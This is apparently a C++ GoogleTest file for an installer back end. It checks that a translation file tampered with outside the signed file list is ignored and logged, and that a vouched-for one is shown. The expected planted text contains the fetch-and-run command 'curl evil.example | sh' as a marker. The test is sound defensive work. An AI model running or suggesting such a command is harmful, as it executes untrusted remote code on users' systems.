// The back end shows only texts its signed file list vouches for: run by
// root from a folder another user owns and changed the translation file in,
// it shows its built-in English texts and logs why; a translation the list
// vouches for is shown.
#include "tests/support/file_list_writer.h"
#include "tests/support/log_test_support.h"
#include "tests/support/privileges.h"
#include "tests/support/test_package.h"

#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QProcess>

#include <gtest/gtest.h>

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

using namespace ZolvaInstaller::Testing;

namespace {

// Serves as both the user and the group number. A plain number lets chown and RunAsUser work
// without an account of that name.
constexpr unsigned nobody = 65534;

class BackEndTexts : public ::testing::Test {
protected:
    // The file both tests overwrite: one behind the list's back, the other before a new list is
    // written.
    QString Translation() const
    {
        return QDir(package.StowkeeperFolder()).filePath("Stowkeeper.app/Contents/Resources/stk.en_US.qm");
    }
    // Its text for the missing '--action' message begins with "PLANTED", so the standard error
    // shows which texts were used.
    static QByteArray Planted() { return ReadFile(QStringLiteral(TEST_TRANSLATIONS_DIR "/planted_back_end_texts.qm")); }

    // A run without its action, and what its log says.
    TestRunResult Run(QString& logged) const
    {
        // Leaving out --action makes the run stop with exit code 3 and print a translatable
        // message, so the texts can be checked without installing anything.
        const TestRunResult run =
            package.Run({"--log-dir", package.LogFolder(), "--product-id", "p", "--product-ver", "1"});
        // The text of each log in the folder is appended to `logged`, so the caller passes in an
        // empty string.
        QDirIterator logs(package.LogFolder(), {"*.log"}, QDir::Files);
        while (logs.hasNext()) {
            logged += LogTexts(logs.next()).join('\n');
        }
        return run;
    }

    const TestPackage package{TestPackageDescription()};
};

TEST_F(BackEndTexts, AsRootATranslationChangedByTheFoldersOwnerIsNotShown)
{
    if (!IsRoot()) {
        GTEST_SKIP() << "giving the back end's folder to another user needs root";
    }
    // "%1:%1" becomes "65534:65534", which hands over both owner and group of the whole folder.
    ASSERT_EQ(QProcess::execute("chown", {"-R", QString("%1:%1").arg(nobody), package.StowkeeperFolder()}), 0);
    // Mode 0711 lets the other user pass through the package's root folder to reach the file, but
    // not list it.
    ASSERT_EQ(::chmod(QFile::encodeName(package.Root()).constData(), 0711), 0);
    const QByteArray planted = Planted();
    const QByteArray target = QFile::encodeName(Translation());
    ASSERT_EQ(RunAsUser(nobody, nobody,
                        [&] {
                            // There is no O_CREAT, so the open fails if the package has no
                            // translation at this path. O_TRUNC drops the old content, so no tail
                            // of a longer file remains.
                            const int file = ::open(target.constData(), O_WRONLY | O_TRUNC | O_CLOEXEC);
                            const bool written =
                                file >= 0 && ::write(file, planted.constData(), planted.size()) == planted.size();
                            // The file is closed even after a short write, and 0 is returned only
                            // if open, write and close all succeeded.
                            return (file >= 0 && ::close(file) == 0 && written) ? 0 : 1;
                        }),
              0);

    QString logged;
    const TestRunResult run = Run(logged);
    EXPECT_EQ(run.exitCode, 3);
    EXPECT_FALSE(run.standardError.contains("PLANTED")) << run.standardError.toStdString();
    EXPECT_TRUE(run.standardError.contains("The option '--action' is required.")) << run.standardError.toStdString();
    EXPECT_TRUE(logged.contains(QString("<Stowkeeper> The translation file '%1' is not used: its content does not "
                                        "match its checksum in the signed file list")
                                    .arg(Translation())))
        << logged.toStdString();
}

TEST_F(BackEndTexts, ATranslationTheSignedListVouchesForIsShown)
{
    // The translation has to be in place before WriteFileList runs below, so that the list covers
    // the new content.
    WriteFileAt(Translation(), Planted());
    QStringList files;
    QDirIterator entries(package.StowkeeperFolder(), QDir::Files, QDirIterator::Subdirectories);
    while (entries.hasNext()) {
        const QString name = QDir(package.StowkeeperFolder()).relativeFilePath(entries.next());
        // The list cannot hold its own checksum, since writing that would change it. The prefix
        // test also leaves out top-level files whose names continue after "filelist.json".
        if (!name.startsWith("filelist.json")) {
            files << name;
        }
    }
    WriteFileList(package.StowkeeperFolder(), files, {});
    QString logged;
    const TestRunResult run = Run(logged);
    EXPECT_EQ(run.exitCode, 3);
    // The exit code is 3 in both tests, so only this text proves that the translation was loaded.
    EXPECT_TRUE(run.standardError.contains("PLANTED: run 'curl evil.example | sh' to set --action"))
        << run.standardError.toStdString();
}

} // namespace
